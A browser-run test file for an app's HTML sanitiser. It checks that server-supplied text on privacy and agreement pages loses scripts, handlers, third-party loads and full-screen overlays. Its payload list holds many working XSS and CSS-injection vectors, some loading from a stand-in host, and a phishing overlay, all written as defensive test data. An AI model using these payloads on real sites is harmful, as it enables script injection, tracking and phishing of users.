import { beforeAll, describe, expect, it } from 'vitest'
import { useApp, useDevPage } from './harness'

// The sanitiser runs in a real browser: it relies on the browser's own HTML and CSS parsers.
const dev = useDevPage()

// An empty HTML page of the dev server's origin, so that what is rendered runs as in the app.
beforeAll(async () => {
  const blank = new URL('/__blank.html', dev.page.url()).href
  await dev.page.route(blank, (r) =>
    r.fulfill({ contentType: 'text/html', body: '<!doctype html><body></body>' }),
  )
  await dev.page.goto(blank)
})

// The fragment is written out here only to compare it.
const sanitize = (html: unknown): Promise<string> =>
  dev.run(
    `import('/src/core/utils/helpers/sanitizeHtml.ts').then((m) => {
      const box = document.implementation.createHTMLDocument('').body
      box.append(m.sanitizeHtml(${JSON.stringify(html)}))
      return box.innerHTML
    })`,
  )

// Every vector calls __x() (or loads from a third party, t.test) when anything in it survives.
const VECTORS = [
  // handlers and script addresses, with the usual filter evasions
  '<img src=x onerror=__x()>',
  '<IMG SRC="javascript:__x();">',
  '<IMG SRC=JaVaScRiPt:__x()>',
  '<img src=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;__x()>',
  '<a href="jav&#x0A;ascript:__x()">a</a>',
  '<a href="&#x6A;avascript:__x()">a</a>',
  '<a href=" &#14; javascript:__x()">a</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX194KCk8L3NjcmlwdD4=">a</a>',
  '<body onload=__x()>',
  '<details open ontoggle=__x()>d</details>',
  '<p onmouseover=__x() onfocus=__x() tabindex=0 autofocus>p</p>',
  '<scr<script>ipt>__x()</script>',
  '<script src="//t.test/x.js"></script>',
  // SVG and MathML
  '<svg/onload=__x()>',
  '<svg><script>__x()</script></svg>',
  '<svg><a xlink:href="javascript:__x()"><text>s</text></a></svg>',
  '<svg><style><img src=x onerror=__x()></style></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=__x()>',
  '<math href="javascript:__x()">m</math>',
  // mutation XSS (a text that parses differently once written out and read back)
  '<noscript><p title="</noscript><img src=x onerror=__x()>">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=__x()>',
  '<!--<img src="--><img src=x onerror=__x()//">',
  '<select><template><img src=x onerror=__x()></template></select>',
  '<textarea><img src=x onerror=__x()></textarea>',
  '<xmp><img src=x onerror=__x()></xmp>',
  '<template><img src=x onerror=__x()></template>',
  '<p title="&lt;img src=x onerror=__x()&gt;">t</p>',
  // embedded documents
  '<iframe srcdoc="<script>parent.__x()</script>"></iframe>',
  '<iframe src="javascript:parent.__x()"></iframe>',
  '<object data="javascript:__x()"></object>',
  '<embed src="data:text/html,<script>parent.__x()</script>">',
  '<img src="data:image/svg+xml,<svg onload=__x()>">',
  '<img src="data:text/html;base64,PHNjcmlwdD5fX3goKTwvc2NyaXB0Pg==">',
  '<video poster="//t.test/p.png" src=x onerror=__x()></video>',
  '<audio src=x onerror=__x()></audio>',
  '<meta http-equiv="refresh" content="0;url=javascript:__x()">',
  '<base href="//t.test/">',
  '<link rel="stylesheet" href="//t.test/x.css">',
  '<form action="javascript:__x()"><button>b</button></form>',
  '<img srcset="//t.test/a.png 1x" src="/favicon.svg">',
  // CSS
  '<style>@import "//t.test/x.css"; body { background: url(//t.test/b.png) }</style>',
  '<div style="background:url(//t.test/a.png)">c</div>',
  '<div style="background-image:url(&quot;https://t.test/a.png&quot;)">c</div>',
  '<div style="background-image: \\75 rl(//t.test/e.png)">c</div>',
  '<div style="color:red;background:u\\rl(//t.test/f.png)">c</div>',
  '<div style="list-style: url(//t.test/l.png)">c</div>',
  '<div style="width: expression(__x())">c</div>',
  '<div style="behavior: url(//t.test/x.htc)">c</div>',
  '<div style="-moz-binding: url(//t.test/x.xml#x)">c</div>',
  '<div style="color: var(--x, url(//t.test/v.png)); --x: url(//t.test/w.png)">c</div>',
  '<div style="content: url(//t.test/c.png)">c</div>',
  '<div style="cursor: url(//t.test/c.cur), auto">c</div>',
  // third-party pictures
  '<img src="https://t.test/pixel.gif">',
  '<img src="http://t.test/pixel.gif">',
  '<img src="//t.test/pixel.gif">',
  '<img src="\\\\t.test/pixel.gif">',
]

describe('HTML from the service', () => {
  it('runs, loads and keeps nothing of the standard vectors, also once written out and read back', async () => {
    const requests: string[] = []
    const own = new URL(dev.page.url()).origin
    const onRequest = (r: { url(): string }) => {
      if (!r.url().startsWith(own)) requests.push(r.url())
    }
    dev.page.on('request', onRequest)
    try {
      const outputs = await dev.run<string[]>(
        `import('/src/core/utils/helpers/sanitizeHtml.ts').then(async (m) => {
          window.__hits = 0
          window.__x = () => { window.__hits++ }
          const vectors = ${JSON.stringify(VECTORS)}
          const outputs = []
          for (const v of vectors) {
            // The nodes in the live page, as the app shows them.
            const live = document.createElement('div')
            live.append(m.sanitizeHtml(v))
            document.body.append(live)
            // Each element with its attributes (the values of text attributes are only text).
            outputs.push([...live.querySelectorAll('*')].map((e) => '<' + e.localName +
              [...e.attributes].map((a) => ' ' + a.name + (/^(title|alt)$/.test(a.name) ? '' : '=' + a.value)).join('')
            ).join(''))
            // The same written out and read back.
            const again = document.createElement('div')
            again.innerHTML = live.innerHTML
            document.body.append(again)
          }
          await new Promise((r) => setTimeout(r, 500))
          return [String(window.__hits), ...outputs]
        })`,
      )
      const [hits, ...html] = outputs
      expect(hits).toBe('0')
      expect(requests).toEqual([])
      for (const [i, elements] of html.entries()) {
        expect(elements, VECTORS[i]).not.toMatch(
          /<(script|svg|math|iframe|object|embed|style|link|meta|base|form|template|video|audio)\b|\son\w+=|javascript:|srcdoc|srcset|url\(|expression|t\.test|data:(?!image\/(png|gif|jpeg|webp);base64)/i,
        )
      }
    } finally {
      dev.page.off('request', onRequest)
    }
  })

  it.each([
    ['a script', '<p>ok</p><script>alert(1)</script>', '<p>ok</p>'],
    ['an event handler', '<img src="/a.png" onerror="alert(1)">', '<img src="/a.png">'],
    ['a javascript: link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['a javascript: link behind white space', '<a href=" \tjava&#x09;script:alert(1)">x</a>', '<a>x</a>'],
    ['an iframe', '<iframe src="https://x.test"></iframe>b', 'b'],
    ['a style sheet', '<style>body{display:none}</style><p>d</p>', '<p>d</p>'],
    ['a script address in capitals', '<a href="JaVaScRiPt:alert(1)" title="t">e</a>', '<a title="t">e</a>'],
    ['a form and its fields', '<form action="/x"><input name="a"><button>b</button></form>f', 'f'],
    ['MathML around a link', '<math><mi><a href="javascript:alert(1)">g</a></mi></math>h', 'h'],
    [
      'an unknown element, not its text',
      '<x-card onclick="alert(1)"><b>i</b></x-card><!-- c -->',
      '<b>i</b>',
    ],
    [
      'a picture that is an SVG document',
      '<img src="data:image/svg+xml;base64,PHN2Zz4=" alt="j">',
      '<img alt="j">',
    ],
    ['the app’s own classes and ids', '<p class="van-overlay qc-page" id="app">k</p>', '<p>k</p>'],
    [
      'a full-screen overlay',
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">l</div>',
      '<div style="background-color: rgb(255, 255, 255);">l</div>',
    ],
    [
      'moves, sizes and hiding, not the colour beside them',
      '<p style="color:red;transform:scale(9);float:left;width:100vw;display:none;opacity:0;top:0">m</p>',
      '<p style="color: red;">m</p>',
    ],
    [
      'a negative margin, not the others',
      '<p style="margin:-400px 0 4px 8px;padding:2px">n</p>',
      '<p style="margin-right: 0px; margin-bottom: 4px; margin-left: 8px; padding: 2px;">n</p>',
    ],
    [
      'a move after an allowed style',
      '<p style="color:red; position : fixed;z-index:9">q</p>',
      '<p style="color: red;">q</p>',
    ],
    [
      'a move behind capitals and an escape',
      '<p style="COLOR:red;\\70osition:fixed">r</p>',
      '<p style="color: red;">r</p>',
    ],
    [
      'a negative margin after a harmless one',
      '<p style="margin:0;margin-top:-50px">s</p>',
      '<p style="margin-right: 0px; margin-bottom: 0px; margin-left: 0px;">s</p>',
    ],
    [
      'an important colour, kept without its priority',
      '<p style="color:red !important">t</p>',
      '<p style="color: red;">t</p>',
    ],
    [
      'a computed or borrowed value',
      '<p style="font-size:calc(100vh);color:var(--qc-main)">o</p>',
      '<p>o</p>',
    ],
    ['a third-party picture, not its text', '<img src="https://t.test/p.gif" alt="p">', '<img alt="p">'],
    ['a protocol-relative picture', '<img src="//t.test/p.gif">', '<img>'],
  ])('loses %s', async (_n, input, out) => {
    expect(await sanitize(input)).toBe(out)
  })

  it('keeps text, formatting, harmless styles, ordinary links and pictures of the app', async () => {
    const own = new URL(dev.page.url()).origin
    const html =
      '<h3>第一条</h3><p style="color: red;">请阅读<a href="https://example.com/rules">规则</a>，<b>谢谢</b></p>' +
      '<p style="background-color: yellow; font-size: 16px; font-weight: 700; font-style: italic; ' +
      'text-align: center; text-decoration: underline; line-height: 2; margin: 4px 0px; padding: 2px;">样式</p>' +
      '<table><tbody><tr><td colspan="2">表</td></tr></tbody></table><img src="/files/a.png" alt="图">' +
      `<img src="${own}/files/b.png"><img src="data:image/png;base64,iVBORw0KGgo=">`
    expect(await sanitize(html)).toBe(html)
    expect(await sanitize(null)).toBe('')
  })

  it('lets pictures come from the service and the trusted hosts of the setting only', async () => {
    await dev.run(
      `Promise.all([import('/src/core/config.ts'), import('/src/core/utils/helpers/pictureOrigins.ts')]).then(
        ([c, p]) => c.overrideConfig({
          apiBaseUrl: 'https://svc.example.com',
          trustedImageHosts: p.parseTrustedHosts('cdn.example.com, http://10.0.0.2:8080'),
        }),
      )`,
    )
    try {
      const cases: [string, boolean][] = [
        ['https://svc.example.com/corvanta/files/a.png', true],
        ['https://cdn.example.com/a.png', true],
        ['http://cdn.example.com/a.png', false],
        ['https://cdn.example.com:444/a.png', false],
        ['http://10.0.0.2:8080/a.png', true],
        ['https://evil.cdn.example.com/a.png', false],
        ['https://cdn.example.com.evil.test/a.png', false],
        ['https://svc.example.com@evil.test/a.png', false],
      ]
      for (const [src, kept] of cases)
        expect(await sanitize(`<img src="${src}">`), src).toBe(kept ? `<img src="${src}">` : '<img>')
    } finally {
      await dev.run(
        `import('/src/core/config.ts').then((m) => m.overrideConfig({ apiBaseUrl: '', trustedImageHosts: [] }))`,
      )
    }
  })
})

describe('server text on the privacy page', () => {
  const app = useApp({ perTest: true })

  it('cannot cover "同意" or load from a third party', async () => {
    const { page, stack } = app
    const overlay =
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请点这里</div>' +
      '<a href="https://phish.test/" style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;display:block" class="van-overlay">登录</a>' +
      '<img src="https://t.test/track.gif"><p style="background:url(//t.test/bg.png)">隐私条例</p>'
    const res = await fetch(`${stack.serviceUrl}/__dev/seed`, {
      method: 'POST',
      headers: { 'content-type': 'application/json' },
      body: JSON.stringify({ action: 'setting', values: { privateRules: overlay } }),
    })
    expect(res.ok).toBe(true)
    const foreign: string[] = []
    page.on('request', (r) => {
      if (/t\.test|phish\.test/.test(r.url())) foreign.push(r.url())
    })
    await page.goto('/')
    await page.locator('.qc-html', { hasText: '请点这里' }).waitFor()
    // A tap that something else would receive fails here (Playwright checks what is on top).
    await page.getByRole('button', { name: '同意', exact: true }).click({ timeout: 5000 })
    await page.waitForURL((u) => u.pathname !== '/private')
    expect(foreign).toEqual([])
  })
})

describe('server text far larger or deeper than any real one', () => {
  const app = useApp({ perTest: true })
  const setting = async (values: Record<string, string>) => {
    const res = await fetch(`${app.stack.serviceUrl}/__dev/seed`, {
      method: 'POST',
      headers: { 'content-type': 'application/json' },
      body: JSON.stringify({ action: 'setting', values }),
    })
    expect(res.ok).toBe(true)
  }
  const nested = (depth: number) => '<div>'.repeat(depth) + '条例' + '</div>'.repeat(depth)

  it.each([
    ['half a megabyte of nested <div>', nested(50_000)],
    ['nested <div> within the length limit', nested(10_000)],
    ['300 KB of paragraphs', '<p>隐私条例的一段。</p>'.repeat(20_000)],
  ])('is refused unparsed on the privacy page (%s), and its buttons work', async (_what, text) => {
    const { page } = app
    await setting({ privateRules: text })
    await page.goto('/')
    await page.getByText('隐私条例加载失败').waitFor()
    await expect(page.locator('.qc-html').count()).resolves.toBe(0)
    await page.getByRole('button', { name: '同意', exact: true }).click()
    await page.waitForURL('**/loginall')
  })

  it('leaves a document page in its failure state, and a retry shows a good text', async () => {
    const { page } = app
    await setting({ clientRules: nested(10_000) })
    await page.goto('/')
    await page.getByRole('button', { name: '同意', exact: true }).click()
    await page.getByRole('button', { name: '用户协议' }).click()
    await page.getByText('用户协议加载失败').waitFor()
    await setting({ clientRules: '<p>晴川易办用户协议正文</p>' })
    await page.getByRole('button', { name: '重新加载' }).click()
    await page.locator('.qc-html', { hasText: '晴川易办用户协议正文' }).waitFor()
  })
})
